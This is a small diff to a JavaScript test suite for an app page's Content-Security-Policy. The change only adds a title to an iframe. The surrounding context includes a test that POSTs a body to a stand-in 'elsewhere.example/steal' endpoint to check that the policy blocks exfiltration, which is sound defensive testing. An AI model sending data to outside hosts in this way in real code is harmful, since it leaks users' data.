@@ -17,6 +17,7 @@ describe("the app page's Content-Security-Policy", () => {
       document.head.append(style);
       const frame = document.createElement("iframe");
       frame.src = "https://not-allowed.example/page";
+      frame.title = "a page of another host";
       document.body.append(frame);
       const fetched = await fetch("https://elsewhere.example/steal", { method: "POST", body: "x" }).then(
         () => "sent",
